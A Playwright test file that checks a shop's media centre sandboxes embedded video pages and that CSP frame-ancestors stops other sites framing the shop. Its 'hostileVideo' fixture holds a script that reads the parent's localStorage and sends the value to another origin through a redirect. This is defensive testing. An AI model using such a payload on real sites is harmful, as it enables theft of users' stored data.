import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';

import { expect, signInDemo, test } from './fixtures';

// What a video page may do from inside the media centre, and who may frame the shop.

/** Another site on this machine: its own origin, one page, and the addresses it was asked for. */
async function otherSite(page: string) {
  const asked: string[] = [];
  const server: Server = createServer((req, res) => {
    asked.push(req.url ?? '');
    res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
    res.end(page);
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  return {
    origin: `http://127.0.0.1:${port}`,
    asked,
    close: () => new Promise<void>((resolve) => server.close(() => resolve())),
  };
}

/** A video page that tries to read the shop's storage, then to take its frame elsewhere. */
const hostileVideo = (elsewhere: string) => `<!doctype html>
<html lang="en"><head><title>Video</title></head><body><p>Video</p><script>
var read = 'blocked';
try { read = String(parent.localStorage.getItem('data')); } catch (e) {}
fetch('/__probe/read?value=' + encodeURIComponent(read)).finally(function () {
  location.href = '${elsewhere}/__probe/moved?value=' + encodeURIComponent(read);
});
</script></body></html>`;

test('a video page can neither read the shop’s storage nor move its frame elsewhere', async ({
  page,
  shop,
}) => {
  // The same shop under another host name: another origin, as far as the browser knows.
  const elsewhere = shop.url.replace('127.0.0.1', 'localhost');
  const probes: string[] = [];
  await page.context().route('**/__probe/**', (route) => {
    const url = new URL(route.request().url());
    probes.push(
      `${url.origin === shop.url ? 'own' : 'elsewhere'} ${url.searchParams.get('value')}`,
    );
    return route.fulfill({ status: 200, contentType: 'text/plain', body: 'ok' });
  });
  await page.route(`${shop.url}/media/video/1`, (route) =>
    route.fulfill({ status: 200, contentType: 'text/html', body: hostileVideo(elsewhere) }),
  );
  const refusedFrame = page.waitForEvent('console', (m) => /frame-src/.test(m.text()));

  await signInDemo(page, shop.url);
  await page.reload();
  const tile = page.getByTestId('home-tiles').getByRole('button', { name: 'Media Center' });
  await expect(tile).toBeVisible({ timeout: 15_000 });
  await tile.click();
  await expect(page.getByRole('heading', { name: 'Media Center', exact: true })).toBeVisible();

  await expect.poll(() => probes).toEqual(['own blocked']);
  await refusedFrame;
  expect(probes).toEqual(['own blocked']);
  expect(new URL(page.url()).origin).toBe(shop.url);
});

test('another site cannot show the shop in a frame', async ({ page, shop }) => {
  const site = await otherSite(
    `<!doctype html><title>Other</title><iframe src="${shop.url}/" title="shop"></iframe>`,
  );
  try {
    const refused = page.waitForEvent('console', (m) => /frame-ancestors/.test(m.text()));
    const shopAnswered = page.waitForResponse(`${shop.url}/`);
    await page.goto(site.origin);
    expect((await shopAnswered).headers()['content-security-policy']).toMatch(
      /frame-ancestors 'self'/,
    );
    await refused;
    const framed = page.frames().find((f) => f !== page.mainFrame());
    expect(framed?.url()).not.toBe(`${shop.url}/`);
  } finally {
    await site.close();
  }
});
